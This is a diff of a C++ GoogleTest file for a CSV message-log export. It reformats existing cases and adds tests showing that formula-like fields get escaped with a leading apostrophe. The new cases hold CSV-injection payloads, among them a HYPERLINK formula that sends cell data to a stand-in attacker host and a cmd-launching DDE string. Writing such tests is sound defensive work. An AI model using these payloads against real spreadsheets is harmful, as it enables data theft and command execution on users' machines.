@@ -45,7 +45,9 @@ struct RowCase {
 };
 
 // Cases print as their names in test output.
-void PrintTo(const RowCase& c, std::ostream* os) { *os << c.name; }
+void PrintTo(const RowCase& c, std::ostream* os) {
+    *os << c.name;
+}
 
 class CsvRowsTest : public ::testing::TestWithParam<RowCase> {};
 
@@ -72,25 +74,28 @@ INSTANTIATE_TEST_SUITE_P(
         RowCase{"CombinedLocalWinter", message("W1", kWinter, {"a"}), true, 2, 1,
                 "\"2024-01-15 09:05\",\"202401150905\",\"N0CALL\",\"a\","
                 "\"Net report, week 11\",W1\r\n"},
-        RowCase{"LocalAcrossMidnight", message("D1", serialFromDateTime(2024, 3, 1, 2, 30, 0), {"a"}),
-                true, 2, 1,
+        RowCase{"LocalAcrossMidnight",
+                message("D1", serialFromDateTime(2024, 3, 1, 2, 30, 0), {"a"}), true, 2, 1,
                 "\"2024-02-29 21:30\",\"202402292130\",\"N0CALL\",\"a\","
                 "\"Net report, week 11\",D1\r\n"},
         RowCase{"PerRecipient", message("ABC123", kSpring, {"a", "b", "c"}), false, 1, 3,
-                "\"2024-03-15 14:05Z\",\"202403151405\",\"N0CALL\",\"a\",\"Net report, week 11\",ABC123\r\n"
-                "\"2024-03-15 14:05Z\",\"202403151405\",\"N0CALL\",\"b\",\"Net report, week 11\",ABC123\r\n"
-                "\"2024-03-15 14:05Z\",\"202403151405\",\"N0CALL\",\"c\",\"Net report, week 11\",ABC123\r\n"},
+                "\"2024-03-15 14:05Z\",\"202403151405\",\"N0CALL\",\"a\",\"Net report, week "
+                "11\",ABC123\r\n"
+                "\"2024-03-15 14:05Z\",\"202403151405\",\"N0CALL\",\"b\",\"Net report, week "
+                "11\",ABC123\r\n"
+                "\"2024-03-15 14:05Z\",\"202403151405\",\"N0CALL\",\"c\",\"Net report, week "
+                "11\",ABC123\r\n"},
         RowCase{"NoRecipientCombined", message("N1", kSpring, {}), true, 1, 1,
                 "\"2024-03-15 14:05Z\",\"202403151405\",\"N0CALL\",\"\","
                 "\"Net report, week 11\",N1\r\n"},
         RowCase{"NoRecipientPerRecipient", message("N1", kSpring, {}), false, 1, 0, ""},
         // Quotes inside fields are doubled; the bare id is quoted only when it must be.
-        RowCase{"QuotesDoubled",
-                message("ID,\"7\"", kSpring, {"\"Ops\" <ops@x.org>", "b"}, "Say \"hi\"; bye",
-                        "\"K1\""),
-                true, 1, 1,
-                "\"2024-03-15 14:05Z\",\"202403151405\",\"\"\"K1\"\"\","
-                "\"\"\"Ops\"\" <ops@x.org>;b\",\"Say \"\"hi\"\"; bye\",\"ID,\"\"7\"\"\"\r\n"},
+        RowCase{
+            "QuotesDoubled",
+            message("ID,\"7\"", kSpring, {"\"Ops\" <ops@x.org>", "b"}, "Say \"hi\"; bye", "\"K1\""),
+            true, 1, 1,
+            "\"2024-03-15 14:05Z\",\"202403151405\",\"\"\"K1\"\"\","
+            "\"\"\"Ops\"\" <ops@x.org>;b\",\"Say \"\"hi\"\"; bye\",\"ID,\"\"7\"\"\"\r\n"},
         RowCase{"IdWithSemicolonStaysBare", message("A;B", kSpring, {"a"}, "s"), true, 1, 1,
                 "\"2024-03-15 14:05Z\",\"202403151405\",\"N0CALL\",\"a\",\"s\",A;B\r\n"},
         // ShortDate takes its date from splitDate (T + 0.49) and its time from
@@ -105,6 +110,52 @@ INSTANTIATE_TEST_SUITE_P(
                 "\"   0-00-00 00:00\",\"000000000000\",\"N0CALL\",\"a\",\"s\",Z1\r\n"}),
     [](const ::testing::TestParamInfo<RowCase>& info) { return std::string(info.param.name); });
 
+// A remote station's text that starts like a spreadsheet formula gets a
+// leading apostrophe, inside the quotes where the field is quoted; nothing
+// else of the row changes.
+#define ROW_HEAD "\"2024-03-15 14:05Z\",\"202403151405\","
+INSTANTIATE_TEST_SUITE_P(
+    CsvInjection, CsvRowsTest,
+    ::testing::Values(
+        RowCase{"SubjectEquals",
+                message("I1", kSpring, {"a"}, "=HYPERLINK(\"http://evil.example/?\"&A1,\"click\")"),
+                true, 1, 1,
+                ROW_HEAD "\"N0CALL\",\"a\",\"'=HYPERLINK(\"\"http://evil.example/?\"\"&A1,"
+                         "\"\"click\"\")\",I1\r\n"},
+        RowCase{"SubjectPlus", message("I1", kSpring, {"a"}, "+1+cmd|' /C calc'!A0"), true, 1, 1,
+                ROW_HEAD "\"N0CALL\",\"a\",\"'+1+cmd|' /C calc'!A0\",I1\r\n"},
+        RowCase{"SubjectOnlyMinus", message("I1", kSpring, {"a"}, "-"), true, 1, 1,
+                ROW_HEAD "\"N0CALL\",\"a\",\"'-\",I1\r\n"},
+        RowCase{"SubjectNegativeNumber", message("I1", kSpring, {"a"}, "-42"), true, 1, 1,
+                ROW_HEAD "\"N0CALL\",\"a\",\"'-42\",I1\r\n"},
+        RowCase{"SubjectTab", message("I1", kSpring, {"a"}, "\t=1+1"), true, 1, 1,
+                ROW_HEAD "\"N0CALL\",\"a\",\"'\t=1+1\",I1\r\n"},
+        RowCase{"SubjectCarriageReturn", message("I1", kSpring, {"a"}, "\r=1+1"), true, 1, 1,
+                ROW_HEAD "\"N0CALL\",\"a\",\"'\r=1+1\",I1\r\n"},
+        RowCase{"SubjectInnerSignsStay", message("I1", kSpring, {"a"}, "Net = 5 + -3 @ 10"), true,
+                1, 1, ROW_HEAD "\"N0CALL\",\"a\",\"Net = 5 + -3 @ 10\",I1\r\n"},
+        RowCase{"SubjectLeadingQuoteThenEquals", message("I1", kSpring, {"a"}, "\"=1"), true, 1, 1,
+                ROW_HEAD "\"N0CALL\",\"a\",\"\"\"=1\",I1\r\n"},
+        RowCase{"Sender", message("I1", kSpring, {"a"}, "s", "@SUM(1+1)"), true, 1, 1,
+                ROW_HEAD "\"'@SUM(1+1)\",\"a\",\"s\",I1\r\n"},
+        RowCase{"EachRecipientRow", message("I1", kSpring, {"-x", "y", "+z"}, "s"), false, 1, 3,
+                ROW_HEAD "\"N0CALL\",\"'-x\",\"s\",I1\r\n" ROW_HEAD
+                         "\"N0CALL\",\"y\",\"s\",I1\r\n" ROW_HEAD
+                         "\"N0CALL\",\"'+z\",\"s\",I1\r\n"},
+        // The combined cell is one cell: only its start counts.
+        RowCase{"CombinedRecipientsFirst", message("I1", kSpring, {"=a", "=b"}, "s"), true, 1, 1,
+                ROW_HEAD "\"N0CALL\",\"'=a;=b\",\"s\",I1\r\n"},
+        RowCase{"CombinedRecipientsLater", message("I1", kSpring, {"a", "=b"}, "s"), true, 1, 1,
+                ROW_HEAD "\"N0CALL\",\"a;=b\",\"s\",I1\r\n"},
+        RowCase{"BareMessageId", message("=1+1", kSpring, {"a"}, "s"), true, 1, 1,
+                ROW_HEAD "\"N0CALL\",\"a\",\"s\",'=1+1\r\n"},
+        RowCase{"QuotedMessageId", message("-1,\"x\"", kSpring, {"a"}, "s"), true, 1, 1,
+                ROW_HEAD "\"N0CALL\",\"a\",\"s\",\"'-1,\"\"x\"\"\"\r\n"},
+        RowCase{"EmptyFields", message("", kSpring, {""}, "", ""), true, 1, 1,
+                ROW_HEAD "\"\",\"\",\"\",\r\n"}),
+    [](const ::testing::TestParamInfo<RowCase>& info) { return std::string(info.param.name); });
+#undef ROW_HEAD
+
 ProgramSettings csvSettings(bool combine = true, int32_t timeMode = 1) {
     ProgramSettings settings;
     settings.combineRecipients = combine;
@@ -116,7 +167,7 @@ ProgramSettings csvSettings(bool combine = true, int32_t timeMode = 1) {
 }
 
 class CsvFileTest : public ::testing::Test {
-protected:
+  protected:
     void SetUp() override { openActivityLog(folder.folder()); }
     void TearDown() override { closeActivityLog(); }
     std::string log() {
@@ -148,7 +199,8 @@ TEST_F(CsvFileTest, WritesFilteredEntriesInListOrder) {
 }
 
 TEST_F(CsvFileTest, DateLimitsChooseTheRows) {
-    MessageList list = makeMessageList({message("M1", kSpring, {"a"}), message("M2", kWinter, {"b"})});
+    MessageList list =
+        makeMessageList({message("M1", kSpring, {"a"}), message("M2", kWinter, {"b"})});
     ProgramSettings settings = csvSettings();
     settings.noStartLimit = false;
     settings.startLimit = serialFromDateTime(2024, 2, 1, 0, 0, 0);
